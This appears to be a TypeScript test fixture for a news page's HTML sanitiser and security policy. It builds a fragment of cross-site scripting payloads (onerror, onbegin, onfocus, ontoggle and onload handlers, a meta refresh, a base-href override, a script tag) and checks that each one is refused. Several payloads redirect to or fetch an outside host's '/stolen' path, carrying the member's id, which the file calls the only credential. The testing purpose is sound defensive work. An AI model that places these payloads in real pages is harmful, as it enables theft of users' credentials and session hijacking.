// Markup as an attacker who can write a fragment sends it: every kind of handler attribute that runs
// without a tap, the ways to carry the member's address (`?id=101`, the only credential) to another
// site, a handler that replaces an operation, a refresh and a base address; beside them the entry that
// the backend writes, which must still work. The news list places it (`fetch_news.php`); each engine's
// test opens `news.html?id=101` with it and checks the same.

/** A picture that fails to decode without a request: its error event comes on every engine. */
const broken = "data:image/png;base64,AAAA";

/** What each handler would do, were it run: note that it ran, then carry the address away. */
const ran = (kind: string) => `(self.ran=self.ran||[]).push('${kind}')`;

export function hostileFragment(elsewhere: string): string {
  const away = `'${elsewhere}/stolen?'+location.search`;
  return [
    `<meta http-equiv="refresh" content="0;url=${elsewhere}/refresh">`,
    `<base href="${elsewhere}/">`,
    `<img id="h-error" src="${broken}" alt="" onerror="${ran("onerror")};location=${away}">`,
    `<IMG SRC="${broken}" ALT="" ONERROR="${ran("ONERROR")}">`,
    `<img/src="${broken}"/alt=""/onerror=${ran("slashes")}>`,
    `<svg width="1" height="1"><rect width="1" height="1"><animate attributeName="x" from="0" to="1" dur="1s" onbegin="${ran("onbegin")};window.open(${away})"></animate></rect></svg>`,
    `<input id="h-focus" aria-label="x" autofocus onfocus="${ran("onfocus")};fetch(${away})">`,
    `<iframe title="x" onload="${ran("onload")}"></iframe>`,
    `<details id="h-toggle" open ontoggle="${ran("ontoggle")}"><summary>x</summary></details>`,
    `<button type="button" id="h-click" onclick="fetch_news_details=function(){${ran("replaced")}}">Tap</button>`,
    `<script>${ran("script")}</script>`,
    // a call, but of no operation of the screen
    `<button type="button" id="h-global" onclick="alert('${elsewhere}')">Alert</button>`,
    `<button type="button" id="h-legit" onclick="fetch_news_details('3'); return false">Story</button>`,
  ].join("\n");
}

/** The attributes the door refuses, each reported once by name (the three pictures' and the two buttons' differ). */
export const refusedAttributes = [
  "onerror",
  "onerror",
  "onerror",
  "onbegin",
  "onfocus",
  "onload",
  "ontoggle",
  "onclick",
  "onclick",
];

/**
 * Run in the page before the fragment comes: records the events the handlers were written for, so
 * that a test knows they came, and the policy's refusals.
 */
export const hostileWatch = `
  window.seen = [];
  window.refused = [];
  for (const type of ["error", "load", "focus", "toggle", "beginEvent"])
    addEventListener(type, (event) => event.target instanceof Element && seen.push(type + " " + event.target.localName), true);
  document.addEventListener("securitypolicyviolation", (event) => refused.push(event.effectiveDirective));`;

/** Run in the page once the fragment is in: the events a member would cause. */
export const hostileTaps = `
  document.getElementById("h-focus").focus();
  document.getElementById("h-click").click();
  document.getElementById("h-global").click();`;

/** What the page shows once the events have come: handlers that ran, events seen, refusals. */
export const hostileState =
  "return { ran: self.ran || [], seen: [...new Set(window.seen)].sort(), refused: window.refused }";

/** The events that must have come before the state says anything. */
export const hostileEvents = ["error img", "focus input", "toggle details"];

/**
 * A handler attribute put into the page past the door (as if the door had missed it): the pages'
 * policy alone must keep it from running. Resolves to what ran.
 */
export const pastTheDoor = `
  return new Promise((done) => {
    const box = document.createElement("div");
    document.body.appendChild(box);
    box.innerHTML = '<img src="${broken}" alt="" onerror="self.pastTheDoor = true">';
    box.firstChild.addEventListener("error", () => setTimeout(() => done(self.pastTheDoor === true)));
  });`;
